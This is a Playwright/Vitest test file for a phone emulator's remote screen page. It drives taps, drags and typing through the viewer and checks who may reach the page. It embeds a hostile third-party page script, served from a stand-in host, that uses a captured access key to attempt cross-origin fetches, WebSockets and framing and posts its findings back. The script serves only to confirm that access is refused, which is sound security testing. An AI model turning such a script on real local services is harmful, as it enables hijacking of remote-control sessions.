import { readdirSync } from "node:fs";
import { createServer, type Server } from "node:http";
import type { AddressInfo } from "node:net";
import { join } from "node:path";
import type { Browser, Frame, Locator, Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { WebSocket } from "ws";
import { MALL_ALIAS_HOST, type ScreenPage } from "../../device/host";
import { launchChromium } from "../support/chromium";
import {
  startTestDevice,
  type TestDevice,
  waitForLine,
  waitInFrame,
  webViewFrame,
} from "./support/device_fixture";

// The phone used as a person at another machine's browser would: the screen page with this run's
// key, every touch, hold, wheel and key sent through it and nothing else.
let test: TestDevice;
let screen: ScreenPage;
let browser: Browser;
let viewer: Page;

/**
 * Resolved to the local machine by the phone's browser rules. The name still differs from the
 * screen page's host, so the browser treats the two as separate sites.
 */
const HOSTILE_HOST = "screen-thief.example.test";
let hostile: Server;
let hostileOrigin = "";
/**
 * Filled by the hostile server when its page posts its results, and read by the last test.
 */
const reports: Record<string, unknown>[] = [];

// A 1 × 1 PNG: the poster's picture.
const PNG =
  "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8DwHwAFBQIAX8jx0gAAAABJRU5ErkJggg==";

/** A third-party page that knows where the screen page is, even its key, and tries to use it. */
const THIEF = `
(async () => {
  const q = new URLSearchParams(location.search);
  const target = q.get("target"), key = q.get("key");
  const within = (p) => Promise.race([p, new Promise((r) => setTimeout(() => r("timeout"), 3000))]);
  const tryFetch = async (url, mode) => {
    try { const r = await within(fetch(url, { mode })); return r === "timeout" ? r : r.type + ":" + r.status + ":" + (mode === "cors" ? (await r.text()).slice(0, 40) : ""); }
    catch (e) { return "failed"; }
  };
  const trySocket = (url) => within(new Promise((resolve) => {
    try {
      const ws = new WebSocket(url);
      ws.onopen = () => { resolve("open"); ws.close(); };
      ws.onmessage = () => resolve("message");
      ws.onerror = () => resolve("error");
    } catch (e) { resolve("threw"); }
  }));
  const report = {
    fetchNoKey: await tryFetch(target + "/", "cors"),
    fetchKey: await tryFetch(target + "/?k=" + key, "cors"),
    fetchKeyNoCors: await tryFetch(target + "/?k=" + key, "no-cors"),
    socketNoKey: await trySocket(target.replace("http:", "ws:") + "/ws"),
    socketKey: await trySocket(target.replace("http:", "ws:") + "/ws?k=" + key),
  };
  // The page in a frame of its own: refused, and framing is against its policy besides.
  const frame = document.createElement("iframe");
  frame.src = target + "/?k=" + key;
  document.body.append(frame);
  await new Promise((r) => setTimeout(r, 1000));
  await fetch("/report", { method: "POST", body: JSON.stringify(report) });
})();
`;

/**
 * Starts a server with two roles: a request to /report stores the posted JSON in reports, and
 * every other path gets the page that carries the script.
 */
async function startHostile(): Promise<void> {
  hostile = createServer((req, res) => {
    // The request's url is only a path, so URL needs some base to parse it; the host given here is
    // not used.
    const url = new URL(req.url ?? "/", "http://x");
    if (url.pathname === "/report") {
      let body = "";
      // Decodes the stream as text, so a character split between two chunks stays whole.
      req.setEncoding("utf8");
      req.on("data", (chunk: string) => {
        body += chunk;
      });
      req.on("end", () => {
        reports.push(JSON.parse(body) as Record<string, unknown>);
        res.writeHead(204).end();
      });
      return;
    }
    res
      .writeHead(200, { "content-type": "text/html; charset=utf-8" })
      .end(`<!doctype html><meta charset="utf-8"><h1>好书特价</h1><script>${THIEF}</script>`);
  });
  // Port 0 lets the system choose a free port, which can be read only once the server is
  // listening.
  await new Promise<void>((resolve) => hostile.listen(0, "127.0.0.1", () => resolve()));
  hostileOrigin = `http://${HOSTILE_HOST}:${(hostile.address() as AddressInfo).port}`;
}

beforeAll(async () => {
  await startHostile();
  // Starts without going on to the main page, because the first test taps through the privacy
  // dialog itself. The host rules apply to this browser alone; the viewer is launched without
  // them.
  test = await startTestDevice({
    chromiumArgs: [
      `--host-resolver-rules=MAP ${MALL_ALIAS_HOST} 127.0.0.1, MAP ${HOSTILE_HOST} 127.0.0.1`,
    ],
  });
  screen = await test.device.openScreenPage();
  browser = await launchChromium();
  viewer = await browser.newPage({ viewport: { width: 600, height: 1000 } });
  await viewer.goto(screen.url);
  // Waits for the first picture to arrive. While the element or its counter is missing the value
  // is NaN, and NaN > 0 is false, so the wait goes on.
  await viewer.waitForFunction(() => Number(document.getElementById("screen")?.dataset.frames) > 0);
});

afterAll(async () => {
  await browser?.close();
  await test?.close();
  // A server finishes closing only when its connections have ended, so the browsers are closed
  // first.
  await new Promise((resolve) => hostile?.close(resolve));
});

/** Where a phone box's centre shows on the viewer's screen. */
async function onViewer(box: { x: number; y: number; width: number; height: number }) {
  const shown = await viewer.locator("#screen").boundingBox();
  if (!shown) throw new Error("the screen page shows no screen");
  // Phone boxes are measured on a screen 375 pixels wide, and one factor serves both axes. Shown
  // 450 pixels wide, the scale is 1.2, and a box at x 100 with width 50 has its centre at 125 ×
  // 1.2 = 150 from the left edge of the shown screen.
  const scale = shown.width / 375;
  return {
    x: shown.x + (box.x + box.width / 2) * scale,
    y: shown.y + (box.y + box.height / 2) * scale,
  };
}

/** The phone box of an element of the shell or of a web view, once it is on screen. */
async function boxOf(target: Locator) {
  // An element that is not visible may have no box, so visibility comes first.
  await target.waitFor({ state: "visible", timeout: 15_000 });
  const box = await target.boundingBox();
  if (!box) throw new Error("not on screen");
  return box;
}

/** A tap on the viewer's screen where the phone shows `target`. */
async function tap(target: Locator): Promise<void> {
  const at = await onViewer(await boxOf(target));
  await viewer.mouse.click(at.x, at.y);
}

/**
 * The page's count of pictures received. A missing attribute reads as 0, so callers can compare
 * the number directly.
 */
const frames = async () => Number(await viewer.locator("#screen").getAttribute("data-frames"));

/** Where `target` is once it stopped moving (a wheel scrolls smoothly, for a while). */
async function settledBox(target: Locator) {
  let last = await target.boundingBox();
  for (;;) {
    await new Promise((resolve) => setTimeout(resolve, 100));
    const box = await target.boundingBox();
    // At rest means the same position in two readings 100 ms apart. A missing box counts as still
    // moving.
    if (box && last && box.x === last.x && box.y === last.y) return box;
    last = box;
  }
}

/** Turns the wheel over the web view until `target` is wholly on the phone's screen. */
async function scrollTo(target: Locator): Promise<void> {
  // Waits for attached only, since the target may lie outside the screen until the wheel has
  // turned.
  await target.waitFor({ state: "attached", timeout: 15_000 });
  for (let turn = 0; turn < 40; turn++) {
    const box = await settledBox(target);
    // The whole box must lie between 80 and 780. A box at y 700 with height 100 ends at 800, so
    // the wheel turns by 300; if the page follows fully, the box is at 400 and the loop ends.
    if (box.y > 80 && box.y + box.height < 780) return;
    // The wheel acts on what lies under the pointer, so the pointer goes over the web view first.
    // A box without size maps to the point itself.
    const at = await onViewer({ x: 150, y: 400, width: 0, height: 0 });
    await viewer.mouse.move(at.x, at.y);
    await viewer.mouse.wheel(0, box.y < 80 ? -300 : 300);
  }
  throw new Error("never scrolled into view");
}

/**
 * Lists the saved pictures by name: a version 1 UUID with no extension. Other files in the
 * directory are passed over.
 */
function savedImages(): string[] {
  return readdirSync(join(test.dataDir, "documents")).filter((name) =>
    /^[0-9a-f]{8}-[0-9a-f]{4}-1[0-9a-f]{3}-[89ab][0-9a-f]{3}-[0-9a-f]{12}$/.test(name),
  );
}

describe("the phone through its screen page", () => {
  // Set by the first test and used by the later ones, which therefore cannot run alone.
  let home: Frame;

  it("taps through the privacy dialog to the main page", async () => {
    const before = await frames();
    expect(before).toBeGreaterThan(0);
    await tap(test.page.getByText("同意并继续", { exact: true }));
    const main = waitForLine(test, /\[route\] page \/app\/main/, 30_000);
    let reached = false;
    // Sets a flag that the loop can test, since awaiting the line here would leave the permission
    // prompts unanswered.
    void main.then(() => {
      reached = true;
    });
    // The permission prompts of a first run, answered on the screen page too.
    while (!reached) {
      const allow = test.page.getByTestId("permission-allow");
      // The prompt may go away between the check and the tap. Such a failed tap is ignored, and
      // the next turn looks again.
      if (await allow.isVisible()) await tap(allow).catch(() => {});
      await new Promise((resolve) => setTimeout(resolve, 200));
    }
    await main;
    home = await webViewFrame(test, test.mall.h5Origin);
    await waitInFrame(home, "typeof WebViewJSBridge === 'object'");
    // What changed on the phone came to the viewer.
    expect(await frames()).toBeGreaterThan(before);
  });

  it("drags the H5 page up like a finger, and a drag taps nothing", async () => {
    // A finger drags what has come to rest: the main page slides in, and the web view's own
    // frames follow its page's load.
    let last = "";
    // Three equal readings in a row are needed, 100 ms apart, and any change sets the count back
    // to 0.
    for (let still = 0; still < 3; ) {
      const now = await test.page.evaluate(
        "JSON.stringify(document.querySelector('iframe[name^=\"zv-webview-\"]')?.getBoundingClientRect())",
      );
      still = now === last ? still + 1 : 0;
      // Without the iframe, evaluate gives undefined, which never equals the stored text
      // "undefined", so a missing web view does not count as still.
      last = String(now);
      await new Promise((resolve) => setTimeout(resolve, 100));
    }
    // Two animation frames in a row give the H5 page time to draw before it is dragged.
    await home.evaluate(
      "new Promise((r) => requestAnimationFrame(() => requestAnimationFrame(r)))",
    );
    const from = await onViewer({ x: 187, y: 600, width: 0, height: 0 });
    const to = await onViewer({ x: 187, y: 250, width: 0, height: 0 });
    await viewer.mouse.move(from.x, from.y);
    await viewer.mouse.down();
    // Moves in 12 steps, so the phone sees a finger travelling and not one jump.
    await viewer.mouse.move(to.x, to.y, { steps: 12 });
    await viewer.mouse.up();
    // The finger travels 350 phone pixels, from 600 to 250. The test asks for more than 150, so
    // the exact distance may vary.
    await expect.poll(() => home.evaluate("scrollY"), { timeout: 5000 }).toBeGreaterThan(150);
    // An unchanged address shows that lifting the finger was not taken as a tap on a link or card.
    expect(home.url()).toBe(test.mall.h5Home);
  });

  it("taps a goods card inside the H5 page", async () => {
    const card = home.getByTestId("goods-item-1002");
    await scrollTo(card);
    await tap(card);
    await expect.poll(() => home.url(), { timeout: 15_000 }).toContain("/goods.html?id=1002");
  });

  it("goes back with the Esc key and types into the developer panel", async () => {
    await viewer.keyboard.press("Escape");
    await expect.poll(() => home.url(), { timeout: 15_000 }).toBe(test.mall.h5Home);
    await waitInFrame(home, "typeof WebViewJSBridge === 'object'");
    const link = home.getByTestId("link-dev");
    await scrollTo(link);
    await tap(link);
    await expect.poll(() => home.url(), { timeout: 15_000 }).toContain("/dev");
    await waitInFrame(home, "document.getElementById('input-APPShareToChannel')");
    const input = home.getByTestId("input-APPShareToChannel");
    await scrollTo(input);
    await tap(input);
    await viewer.keyboard.press("Control+A");
    await viewer.keyboard.type(JSON.stringify({ shareChannel: "4", imageBase64: PNG }));
    // The viewer is done when its keys are sent; the phone plays them one by one after that,
    // which on a busy machine takes longer than the poll's default second for 130 keys.
    await expect
      .poll(() => input.inputValue(), { timeout: 10_000 })
      .toBe(JSON.stringify({ shareChannel: "4", imageBase64: PNG }));
  });

  it("types text that comes without keys (an insert, dictation) into the focused field", async () => {
    const input = home.getByTestId("input-APPGetID");
    await scrollTo(input);
    await tap(input);
    await viewer.keyboard.press("Control+A");
    await viewer.keyboard.insertText("书店");
    // Characters no key of the layout types come as inserts too.
    await viewer.keyboard.type("好书");
    await expect.poll(() => input.inputValue()).toBe("书店好书");
    await scrollTo(home.getByTestId("call-APPShareToChannel"));
  });

  it("opens the poster from the panel and long-presses it to save it", async () => {
    await tap(home.getByTestId("call-APPShareToChannel"));
    const poster = test.page.getByTestId("share-image-box");
    await boxOf(poster);
    // The poster slides in: pressed once it is in place, as a person would.
    const at = await onViewer(await settledBox(poster));
    // Marked before the press, so only a message caused by this press can match.
    const from = test.lines.length;
    await viewer.mouse.move(at.x, at.y);
    await viewer.mouse.down();
    // Held past the poster's long-press time.
    await new Promise((resolve) => setTimeout(resolve, 1000));
    await viewer.mouse.up();
    const toast = await waitForLine(test, /图片保存路径：/, 10_000, from);
    const saved = savedImages();
    // Counts everything saved in this run's data directory, so a press that saved twice would fail
    // here.
    expect(saved).toHaveLength(1);
    expect(toast).toContain(saved[0]);
  });

  it("goes home with its home key and back to the app with a tap", async () => {
    // This key belongs to the viewer's page, beside the phone's picture; the check that follows
    // looks at the phone itself.
    await viewer.getByTestId("screen-key-home").click();
    await test.page.getByTestId("home-screen").waitFor({ timeout: 10_000 });
    await tap(test.page.getByTestId("app-icon"));
    // The poster is still open, so the app came back to where it was left.
    await test.page.getByTestId("share-image-page").waitFor({ timeout: 10_000 });
  });
});

describe("the bridge panel beside the phone", () => {
  let wide: Page;

  beforeAll(async () => {
    // Wide enough for the panel, low enough that its rows overflow; a zone not the phone's.
    wide = await browser.newPage({
      viewport: { width: 1100, height: 480 },
      timezoneId: "America/New_York",
    });
    await wide.goto(screen.url);
    await wide.getByTestId("sdk-panel").waitFor();
  });

  afterAll(async () => {
    await wide?.close();
  });

  const rows = () => wide.getByTestId("bridge-rows").locator("li");

  it("gives each message's time as the phone's clock shows it (China time)", async () => {
    const records = test.device.bridge.recent();
    const newest = records.at(-1);
    if (!newest) throw new Error("no bridge messages yet");
    await expect.poll(() => rows().count()).toBe(records.length);
    // China time is eight hours ahead of UTC all year.
    const china = new Date(Date.parse(newest.at) + 8 * 3600_000).toISOString().slice(11, 23);
    await expect(rows().last().locator(".time").textContent()).resolves.toBe(china);
  });
  /** How far the newest row reaches below what the list shows, and the form's top (the list scrolls in whole pixels, so within one). */
  /** How far the newest row reaches below what the list shows, and the form's top. */
  const newestRow = () =>
    wide.evaluate(() => {
      const list = document.getElementById("bridge-rows");
      const form = document.getElementById("sdk");
      const last = list?.lastElementChild;
      if (!list || !form || !last) throw new Error("no rows");
      return {
        bottom: last.getBoundingClientRect().bottom,
        listBottom: list.getBoundingClientRect().bottom,
        formTop: form.getBoundingClientRect().top,
        overflows: list.scrollHeight > list.clientHeight,
      };
    });

  it("keeps the newest row wholly in sight, above the SDK form, as the form grows", async () => {
    // Enough messages that the rows overflow the list.
    const page = await webViewFrame(test, test.mall.h5Origin);
    await expect
      .poll(
        async () => {
          await page
            .getByTestId("call-APPGetStatusBarHeight")
            .evaluate((button) => (button as HTMLElement).click());
          return (await newestRow()).overflows;
        },
        { timeout: 15_000 },
      )
      .toBe(true);
    // The answers of the last calls may still be coming: the list follows them.
    await expect
      .poll(async () => {
        const now = await newestRow();
        return now.bottom <= Math.min(now.listBottom, now.formTop) + 1;
      })
      .toBe(true);
    // Outcomes set: the form's list grows under the rows.
    const choices = await wide.getByTestId("sdk-choice").locator("option").allTextContents();
    for (const choice of choices.slice(0, 4)) {
      await wide.getByTestId("sdk-choice").selectOption(choice);
      await wide.getByTestId("sdk-set").click();
      await expect
        .poll(() => wide.getByTestId("sdk-list").textContent())
        .toContain(choice.split(" ")[0] ?? choice);
    }
    await expect
      .poll(async () => {
        const now = await newestRow();
        return now.bottom <= now.formTop + 1;
      })
      .toBe(true);
    // A message that comes now is in sight too.
    const before = await rows().count();
    await page
      .getByTestId("call-APPGetStatusBarHeight")
      .evaluate((button) => (button as HTMLElement).click());
    await expect.poll(() => rows().count()).toBeGreaterThan(before);
    await expect
      .poll(async () => {
        const now = await newestRow();
        return now.bottom <= now.formTop + 1;
      })
      .toBe(true);
    await wide.getByTestId("sdk-clear").click();
    await expect.poll(() => wide.getByTestId("sdk-list").textContent()).toContain("none");
  });
});

describe("who may reach the screen page", () => {
  // A function, like key below, because screen is set only in beforeAll, after this block has been
  // read.
  const port = () => Number(new URL(screen.origin).port);
  const key = () => new URL(screen.url).searchParams.get("k") ?? "";

  // The table is evaluated before the run's key exists, so the test replaces KEY in the path when
  // it runs.
  it.each<[string, string, Record<string, string>]>([
    ["no key", "/", {}],
    ["a wrong key", "/?k=AAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAA", {}],
    ["the right key from another origin", "/?k=KEY", { origin: "http://evil-books.example.test" }],
  ])("refuses a request with %s", async (_, path, headers) => {
    const answer = await fetch(`${screen.origin}${path.replace("KEY", key())}`, { headers });
    expect(answer.status).toBe(403);
    // The body is the same for each cause and does not tell the caller which check failed.
    expect(await answer.text()).toBe("refused\n");
  });

  it.each<[string, string, Record<string, string>]>([
    ["no key", "/ws", {}],
    [
      "the right key from another origin",
      "/ws?k=KEY",
      { origin: "http://evil-books.example.test" },
    ],
  ])("refuses a socket with %s", async (_, path, headers) => {
    const status = await new Promise<number | "open">((resolve, reject) => {
      // The row's headers are spread last and override the default origin. The row without a key
      // thus sends the right origin and can fail only for want of the key.
      const ws = new WebSocket(`ws://127.0.0.1:${port()}${path.replace("KEY", key())}`, {
        headers: { origin: screen.origin, ...headers },
      });
      ws.once("open", () => {
        ws.close();
        resolve("open");
      });
      // This event carries the HTTP status when the server answers the handshake without
      // upgrading. If the socket opens after all, the promise gives "open" and the comparison with
      // 403 fails.
      ws.once("unexpected-response", (_, res) => resolve(res.statusCode ?? 0));
      ws.once("error", reject);
    });
    expect(status).toBe(403);
  });

  it("refuses a third-party page in the web view, even one that holds the key", async () => {
    const webView = test.device.webViews.frameOf(test.device.webViews.webViewIds()[0] ?? "");
    if (!webView) throw new Error("no web view");
    // Leaves out the refusals that the tests above have logged.
    const from = test.lines.length;
    const target = encodeURIComponent(screen.origin);
    // The outcome of the navigation itself does not matter, because the page's report is what gets
    // checked.
    await webView
      .goto(`${hostileOrigin}/?target=${target}&key=${encodeURIComponent(key())}`)
      .catch(() => {});
    // The page makes five attempts of up to about 3 seconds each and then waits 1 second for its
    // iframe, roughly 16 seconds at worst, so 20 are allowed.
    await expect.poll(() => reports.length, { timeout: 20_000 }).toBe(1);
    const report = reports[0] ?? {};
    // Nothing readable, no socket: at most an opaque answer to a request it cannot see.
    expect(report.fetchNoKey).toBe("failed");
    expect(report.fetchKey).toBe("failed");
    // A no-cors answer is opaque to the page: its type is "opaque", its status reads 0, and the
    // script adds no body text in this mode.
    expect(String(report.fetchKeyNoCors)).toMatch(/^(opaque:0:|failed)$/);
    expect(report.socketNoKey).toBe("error");
    expect(report.socketKey).toBe("error");
    // The screen page saw each of them, the frame included, and let none in.
    const refused = test.lines.slice(from).filter((line) => line.startsWith("[screen] refused"));
    expect(refused).toEqual(
      expect.arrayContaining([
        "[screen] refused GET request (origin)",
        "[screen] refused a socket (origin)",
        "[screen] refused GET request (site)",
      ]),
    );
    // Five attempts and the iframe make at least six refusals; the browser may send further
    // requests of its own.
    expect(refused.length).toBeGreaterThanOrEqual(6);
    // The page's own console says what it tried, key and all; the screen page never does.
    expect(refused.join("\n")).not.toContain(key());
  });
});
